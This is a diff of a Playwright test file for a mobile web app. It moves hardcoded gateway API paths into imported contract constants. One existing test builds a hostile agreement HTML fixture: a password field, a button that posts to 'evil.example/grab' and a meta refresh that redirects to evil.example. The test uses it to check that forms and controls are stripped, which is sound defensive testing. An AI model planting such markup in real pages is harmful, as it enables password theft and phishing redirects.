@@ -13,6 +13,9 @@ import {
 } from './helpers'
 import { sessionProfile } from './member-session'
 import { devRead, waitForResend } from './register-steps'
+import * as noticePaths from '../src/services/contract/notice'
+import * as ssoPaths from '../src/services/contract/sso'
+import * as userPaths from '../src/services/contract/user'
 
 const BASE_API = env.VITE_BASE_API
 const TENANT_ID = env.VITE_TENANT_ID
@@ -21,9 +24,9 @@ const PASSWORD = env.GATEWAY_DEMO_PASSWORD
 const HOME = 'section.page[data-route="pages/index/index"]'
 const WEB_VIEW = 'section.page[data-route="pages/components/webView"]'
 const SELECT_TENANT = 'section.page[data-route="pages/login/components/select-tenant"]'
-const ACCOUNT_LOGIN = '/gateway/sso-center/user/center/sso/api/user/login/account'
-const NOTICE_PAGE = '/gateway/notice-service/wap/user/records/page'
-const CAPTCHA_IMAGE = `${BASE_API}/gateway/sso-center/tenant/center/sso/web/tenant/login/captcha?uuid=`
+const ACCOUNT_LOGIN = ssoPaths.httpAccountLogin
+const NOTICE_PAGE = noticePaths.httpGetNoticePage
+const CAPTCHA_IMAGE = `${BASE_API}${ssoPaths.captchaImage}?uuid=`
 
 /** The stored value of one of the app's storage entries of a tenant. */
 async function stored(page: Page, key: string, tenant = TENANT_ID): Promise<unknown> {
@@ -190,7 +193,7 @@ test('the agreement shows the server text without its forms and controls', async
     '<input name="password" type="password" placeholder="请再次输入密码">' +
     '<button>确认</button></form><button formaction="https://evil.example/grab">提交</button>' +
     '<meta http-equiv="refresh" content="0;url=https://evil.example">'
-  await page.route('**/gateway/mobile-center/mobile/user/info/login-info**', (route) =>
+  await page.route(`**${userPaths.getAccountType}**`, (route) =>
     route.fulfill({
       json: { code: 0, msg: 'ok', data: { privacyAgreement: agreement } },
       headers: { 'access-control-allow-origin': route.request().headers().origin ?? '*' },
